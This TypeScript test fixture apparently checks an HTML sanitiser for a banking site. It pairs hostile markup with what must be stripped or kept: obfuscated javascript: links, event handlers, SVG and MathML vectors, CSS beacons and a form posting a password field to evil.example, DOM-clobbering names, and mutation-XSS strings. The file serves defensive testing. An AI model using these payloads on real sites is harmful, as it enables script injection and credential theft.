/*
 * Pairs pieces of markup with what must and must not be found once a sanitiser has worked on them.
 * `removes` and `keeps` are selectors run on the element holding the result, while `leaves` is
 * matched against its `innerHTML`. `expectFormattingOnly` takes the outer expectations, and
 * `expectQuestionnaireOnly` takes an entry's `questionnaire` set instead where there is one. Both
 * check the whole table against a single element by default, so one entry's `removes` also applies
 * to markup that came from the others. A new entry must therefore not forbid what another keeps:
 * the embedded elements' questionnaire set names `[name="TrsPassword"]` rather than `input`,
 * because other entries keep radio buttons.
 */
import { OUTSIDE_ADDRESS } from '../../src/platform/outsideLinks'

/** The page global a payload's script would write to, had it run; the browser tests read it. */
export const RAN_GLOBAL = 'hostileRan'

/**
 * Builds the statement as text only, so nothing runs while the table is put together:
 * `run('script')` gives `window.hostileRan.push('script')`. The page must already hold an array
 * under that global before the markup goes in, since `push` on an undefined value throws and the
 * run would leave no record. Pushing a separate name for each spot, rather than setting a flag,
 * lets a reader of the array tell which handler or link ran, even within one payload. A name must
 * not contain a single quote, which would end the string early, nor a double quote, which would
 * close the attributes that carry the statement.
 */
const run = (name: string) => `window.${RAN_GLOBAL}.push('${name}')`

/** What a sanitised result must show. */
export interface MarkupExpectations {
  /** Elements the result must not hold. */
  removes?: string
  /** Elements the result must hold: the formatting that survives. */
  keeps?: string[]
  /** Text the resulting markup must not contain anywhere. */
  leaves?: RegExp
}

/** Outside markup that tries to do more than format text, with what the sanitised result must show. */
export interface HostileMarkup extends MarkupExpectations {
  /**
   * Labels the assertion messages: a failed `removes` or `leaves` check shows the name alone, a
   * failed `keeps` check the name and the missing selector, such as `form submission:
   * input[type="radio"]…`. Nothing enforces unique names, but two alike would make their failures
   * hard to tell apart. The name is also the one field carried over when a `questionnaire` set
   * takes the place of the outer one. Nothing else is merged, so a selector that has to survive in
   * both cases is written twice, as `span` is in the entry on attributes that formatting does not
   * need; left out of the second, it would go unchecked there.
   */
  name: string
  /**
   * Source text as a server would send it, with character references still encoded, because
   * decoding them is the parser's part of the test. In `&#106;avascript:` the reference becomes
   * `j` only on parsing, and `jav&#x09;ascript:` gains a tab that URL parsing drops, so both end
   * up as script links although neither spells the scheme out. That is why the entry's `leaves`
   * pattern looks for `ascript:`, the part that stays in one piece in either form. `HOSTILE_PAGE`
   * joins these strings with no separator, so an element left open in one also takes in the start
   * of the next.
   */
  markup: string
  /** What a questionnaire's result must show instead, where it keeps controls that formatting drops. */
  questionnaire?: MarkupExpectations
}

/** Payloads that break the nesting of what follows them come last, so one page keeps the others whole. */
export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
  {
    name: 'a script element',
    markup: `<script>${run('script')}</script><p>尊敬的客户：</p>`,
    removes: 'script',
    keeps: ['p'],
  },
  {
    name: 'event handlers',
    markup:
      `<b onclick="${run('onclick')}" onmouseover="${run('onmouseover')}">加粗</b>` +
      `<img src="x" onerror="${run('onerror')}"><p onpointerdown="${run('onpointerdown')}">按住</p>`,
    removes: 'img, [onclick], [onmouseover], [onerror], [onpointerdown]',
    keeps: ['b', 'p'],
  },
  {
    name: 'javascript: links',
    markup:
      `<a href="javascript:${run('href')}">详情</a><a href=" JaVaScRiPt:${run('mixed case')}">详情</a>` +
      `<a href="jav&#x09;ascript:${run('tab')}">详情</a><a href="&#106;avascript:${run('entity')}">详情</a>`,
    removes: '[href]',
    leaves: /ascript:/i,
  },
  {
    name: 'xlink:href links',
    markup:
      `<svg><a xlink:href="javascript:${run('svg link')}"><text x="0" y="20">点我</text></a></svg>` +
      `<math><maction actiontype="statusline" xlink:href="javascript:${run('math link')}">点我</maction></math>`,
    removes: 'svg, math, maction',
    leaves: /xlink|ascript:/i,
  },
  {
    name: 'SVG content',
    markup:
      `<svg onload="${run('svg onload')}"><animate onbegin="${run('onbegin')}" attributeName="x" dur="1s"/>` +
      `<foreignObject><img src="x" onerror="${run('foreign')}"></foreignObject></svg>` +
      `<img src="data:image/svg+xml,&lt;svg onload=&quot;${run('data')}&quot;/&gt;">`,
    removes: 'svg, img, [onload], [onbegin], [onerror]',
  },
  {
    name: 'CSS url() break-outs',
    markup:
      `<p style="background:url('javascript:${run('css url')}')">样式</p>` +
      `<div style="width:expression(${run('expression')})">旧式</div>` +
      '<style>@import url("https://evil.example/steal.css");p{background:url(https://evil.example/beacon)}</style>' +
      '<span style="background-image:url(https://evil.example/track.png)">跟踪</span>' +
      '<link rel="stylesheet" href="https://evil.example/steal.css">',
    removes: 'style, link, [style]',
    keeps: ['p', 'div', 'span'],
    leaves: /url\(|expression/i,
  },
  {
    name: 'outside links',
    markup:
      '<a href="https://www.bank.example/notice/20240611" target="_blank" rel="opener">公告详情</a>' +
      '<a href="HTTPS://WWW.BANK.EXAMPLE/rates">利率</a>',
    removes: '[href], [target], [rel]',
    keeps: [
      `a[${OUTSIDE_ADDRESS}="https://www.bank.example/notice/20240611"]`,
      `a[${OUTSIDE_ADDRESS}="HTTPS://WWW.BANK.EXAMPLE/rates"]`,
    ],
  },
  {
    name: 'links that are no web address',
    markup:
      '<a href="//evil.example/">别处</a><a href="/partials/content/main">本站</a><a href="#top">顶部</a>' +
      '<a href="mailto:x@evil.example">来信</a><a href="tel:95555">电话</a><a href="data:text/html,x">数据</a>' +
      '<a href="http://www.bank.example/rates">明文</a><a href="HTTP://WWW.BANK.EXAMPLE/">明文</a>',
    removes: `[href], [${OUTSIDE_ADDRESS}]:not([${OUTSIDE_ADDRESS}^="https:" i])`,
  },
  {
    name: 'embedded and navigating elements',
    markup:
      '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>' +
      '<embed src="https://evil.example/x"><base href="https://evil.example/">' +
      '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
      '<form action="https://evil.example/steal"><input name="TrsPassword">' +
      '<button formaction="https://evil.example/">提交</button></form>' +
      '<map name="m"><area href="https://evil.example/" shape="default"></map>',
    removes: 'iframe, object, embed, base, meta, form, input, button, map, area',
    questionnaire: {
      removes: 'iframe, object, embed, base, meta, form, [name="TrsPassword"], button, map, area',
    },
  },
  {
    name: 'formatting attributes',
    markup:
      '<table><tr><td align="center" colspan="2" rowspan="3">合计</td></tr></table>' +
      '<font color="#cc0000" size="4">红字</font><p align="right" title="说明">右对齐</p>',
    keeps: [
      'td[align="center"][colspan="2"][rowspan="3"]',
      'font[color="#cc0000"][size="4"]',
      'p[align="right"][title="说明"]',
    ],
  },
  {
    name: 'attributes formatting does not need',
    markup:
      '<span data-action="doLogout" aria-hidden="true" id="loginButton" name="gs_scope" class="mask" ' +
      `${OUTSIDE_ADDRESS}="https://forged.example/">文字</span>`,
    removes: `[data-action], [aria-hidden], [id], [name], [class], [${OUTSIDE_ADDRESS}*="forged"]`,
    keeps: ['span'],
    questionnaire: {
      removes: `[data-action], [aria-hidden], [id="loginButton"], :not(input)[name], [class], [${OUTSIDE_ADDRESS}*="forged"]`,
      keeps: ['span'],
    },
  },
  {
    name: 'form submission',
    markup:
      '<form action="https://evil.example/steal" method="post" name="form1">' +
      '<input type="radio" name="choo.1" value="1A" form="loginForm" formaction="https://evil.example/">甲' +
      '<button formaction="https://evil.example/">提交</button><button type="submit">提交</button>' +
      '<input type="submit" value="提交"><input type="image" src="https://evil.example/x.png">' +
      '<input type="reset"><input type="button" value="按"><input type="file"><input type="radio " value="text">' +
      '<input type="password" name="TrsPassword"><input name="UserId"></form>',
    removes: 'form, button, input, [action], [form], [formaction], [src]',
    questionnaire: {
      removes:
        'form, button, input:not([type]), [type="submit"], [type="image"], [type="reset"], [type="button"], ' +
        '[type="file"], [type="radio "], [type="password"], [action], [method], [form], [formaction], [src]',
      keeps: ['input[type="radio"][name="choo.1"][value="1A"]'],
    },
  },
  {
    name: 'control handlers and focus',
    markup:
      `<input type="radio" name="choo.1" value="1B" onchange="${run('onchange')}" onclick="${run('radio click')}">` +
      `<label for="choo1C" onclick="${run('label click')}">乙</label>` +
      `<input type="checkbox" name="choo.2" value="2A" autofocus onfocus="${run('autofocus')}">` +
      '<input type="checkbox" name="choo.2" value="2B" tabindex="1" required ' +
      'style="position:fixed;top:0;left:0;width:100%;height:100%;opacity:0">',
    removes: 'input, label, [onchange], [onclick], [onfocus], [autofocus], [tabindex], [required], [style]',
    questionnaire: {
      removes: '[onchange], [onclick], [onfocus], [autofocus], [tabindex], [required], [style]',
      keeps: ['input[type="radio"][value="1B"]', 'label[for]', 'input[type="checkbox"][value="2A"]'],
    },
  },
  {
    name: 'named-property clobbering',
    markup:
      '<input type="radio" name="attributes" value="A"><input type="checkbox" name="getElementById">' +
      '<img name="getElementById" src="x"><input type="hidden" name="submit" value="1">' +
      '<input type="radio" name="$error" value="1"><input type="radio" name="__proto__" value="1">' +
      '<input type="hidden" id="content" name="elements"><label id="pageTitle" for="backButton">标题</label>' +
      '<span id="gs_scope">范围</span>',
    removes:
      'img, input, label, [name="attributes"], [name="getElementById"], [name="submit"], [name^="$"], ' +
      '[name="__proto__"], [name="elements"], [id="content"], [id="pageTitle"], [id="gs_scope"], [for="backButton"]',
    questionnaire: {
      removes:
        'img, [name="attributes"], [name="getElementById"], [name="submit"], [name^="$"], [name="__proto__"], ' +
        '[name="elements"], [id="content"], [id="pageTitle"], [id="gs_scope"], [for="backButton"]',
      keeps: ['input[type="radio"][value="A"]:not([name])', 'label[for]'],
    },
  },
  {
    name: 'mutation strings',
    markup:
      `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>"></p></noscript>` +
      `<svg></p><style><a id="</style><img src=1 onerror=${run('svg style')}>"></a></style></svg>` +
      `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run('mglyph')}&gt;"></table></mtext></math>` +
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run('form')}></form>`,
    removes: 'img, style, svg, math, form, noscript, [onerror]',
  },
]

/** Every payload in one document, as a server page would bring them. */
export const HOSTILE_PAGE = HOSTILE_MARKUP.map((entry) => entry.markup).join('')
